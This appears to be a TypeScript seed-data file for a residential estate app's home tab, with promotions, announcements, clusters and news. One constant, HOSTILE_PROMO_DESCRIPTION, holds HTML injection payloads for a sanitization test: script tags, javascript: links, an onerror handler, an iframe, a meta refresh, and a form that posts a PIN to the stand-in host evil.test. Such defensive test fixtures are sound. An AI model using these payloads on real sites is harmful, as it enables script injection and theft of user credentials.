/** Seed data of the home tab: promotions, clusters, announcements and news, and what their calls received. */
import { seedNews, type DemoNews } from './news';

function homeNews({ id, slug, title, image, categories, description, created_at }: DemoNews) {
  return { id, slug, title, image: image ?? '', categories, description, created_at: created_at ?? '' };
}

export interface DemoPromo {
  id: string;
  title: string;
  is_public: string;
  description: string;
  created_at: string;
  start_date: string;
  end_date: string;
  /** A path under the back end's origin. */
  image: string;
  created_by: string;
  updated_at: string;
  updated_by: string;
  slug: string;
}

export interface DemoAnnouncement {
  id: string;
  cluster_id: string;
  title: string;
  description: string;
  /** A path under the back end's origin, or "" for none. */
  image: string;
  end_date: string;
}

export interface DemoHomeState {
  promos: DemoPromo[];
  clusters: { id: string; name: string; description: string; background_image: string }[];
  announcements: DemoAnnouncement[];
  news: {
    id: string;
    slug: string;
    title: string;
    image: string;
    categories: string;
    description: string;
    created_at: string;
  }[];
  /** The "cluster_id" of each `/api/announcement` request, as it came (tests read it). */
  announcementRequests: string[];
  /** The "id" of each `/api/promo_events/detail` request, as it came. */
  promoDetailRequests: string[];
}

/**
 * A promotion written by a hostile back-office user: nothing of it may run, frame a page or load by itself, and
 * showing it (its first line on the home page, all of it on its page) may cause no policy report.
 */
export const HOSTILE_PROMO_DESCRIPTION =
  '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test/">' +
  '<link rel="stylesheet" href="https://evil.test/steal.css">' +
  '<p>Win a <b>free</b> stay!</p>' +
  '<form action="https://evil.test/steal" method="post">Enter your PIN<input name="pin"></form>' +
  '<img src="https://evil.test/track.png" alt="tracker">' +
  '<a href="https://www.belmarra.test:secret@evil.test/">Official site</a>' +
  '<script>window.__promoHacked = true</script>' +
  '<img src="javascript:window.__promoHacked=true" onerror="window.__promoHacked=true" alt="bad">' +
  '<iframe src="https://evil.test/frame">framed text</iframe>' +
  '<p style="background-color: url(https://evil.test/track.png); color: #ff0000" onclick="window.__promoHacked=true">Red words</p>' +
  '<a href="javascript:window.__promoHacked=true">Claim now</a>';

function promo(id: string, title: string, description: string, image: string): DemoPromo {
  return {
    id,
    title,
    is_public: '1',
    description,
    created_at: '2026-12-01 09:00:00',
    start_date: '2026-12-01 00:00:00',
    end_date: '2027-01-31 23:59:59',
    image,
    created_by: 'admin',
    updated_at: '2026-12-01 09:00:00',
    updated_by: 'admin',
    slug: title.toLowerCase().replace(/[^a-z0-9]+/g, '-'),
  };
}

const LONG_NOTICE =
  '<p>Dear residents, the water supply to all towers will be interrupted on Saturday from 08:00 to 16:00 while the ' +
  'main pipes are replaced. Please store enough water for the day, keep your taps closed during the works, and ' +
  'report any leak to the estate office at once. We apologise for the inconvenience and thank you for your ' +
  'patience while our team completes the maintenance as quickly and safely as possible.</p>';

export function seedHome(): DemoHomeState {
  return {
    promos: [
      promo(
        '1',
        'Year-End Bazaar',
        '<p>Food stalls and crafts at the <b>clubhouse</b>.</p><p><a href="https://belmarra.test/bazaar">See the stalls</a></p>',
        '/uploads/promo/bazaar.png',
      ),
      promo('2', 'Gym Membership 50% Off', '<p>Half price for the first three months.</p>', '/uploads/promo/gym.png'),
      promo('3', 'Free Stay Giveaway', HOSTILE_PROMO_DESCRIPTION, '/uploads/promo/giveaway.png'),
      promo('4', 'Kids Swimming Class', '<p>Every Sunday at 9 am by the pool.</p>', '/uploads/promo/swim.png'),
      promo('5', 'Car Wash Weekend', '<p>Bring your car to the <i>south gate</i>.</p>', '/uploads/promo/carwash.png'),
    ],
    clusters: [
      {
        id: '3',
        name: 'Magnolia',
        description: '<p>Garden homes by the lake.</p>',
        background_image: '/uploads/cluster/magnolia.png',
      },
      {
        id: '5',
        name: 'Orchid',
        description: '<p>Corner homes near the clubhouse.</p>',
        background_image: '/uploads/cluster/orchid.png',
      },
    ],
    announcements: [
      {
        id: '31',
        cluster_id: '3',
        title: 'Pool Closed Today',
        description: '<p>The pool is closed today for <b>cleaning</b>.</p>',
        image: '/uploads/announcements/notice.JPG',
        end_date: '2027-01-05',
      },
      {
        id: '32',
        cluster_id: '3',
        title: 'Estate Rules 2027',
        description: '<p>The updated estate rules.</p>',
        image: '/uploads/announcements/estate-rules.PDF',
        end_date: '2027-02-01',
      },
      {
        id: '33',
        cluster_id: '3',
        title: 'Damaged Circular',
        description: '<p>This document cannot be read.</p>',
        image: '/uploads/announcements/broken.pdf',
        end_date: '2027-02-01',
      },
      {
        id: '34',
        cluster_id: '3',
        title: 'Water Supply Interruption',
        description: LONG_NOTICE,
        image: '',
        end_date: '2027-01-10',
      },
      {
        id: '35',
        cluster_id: '3',
        title: 'Garden Festival',
        description: '<p>Flowers on the main lawn.</p>',
        image: '/uploads/missing/garden.png',
        end_date: '2027-03-01',
      },
    ],
    // The latest three of the estate's news, so a home card opens an item the news detail knows.
    news: seedNews().items.slice(0, 3).map(homeNews),
    announcementRequests: [],
    promoDetailRequests: [],
  };
}
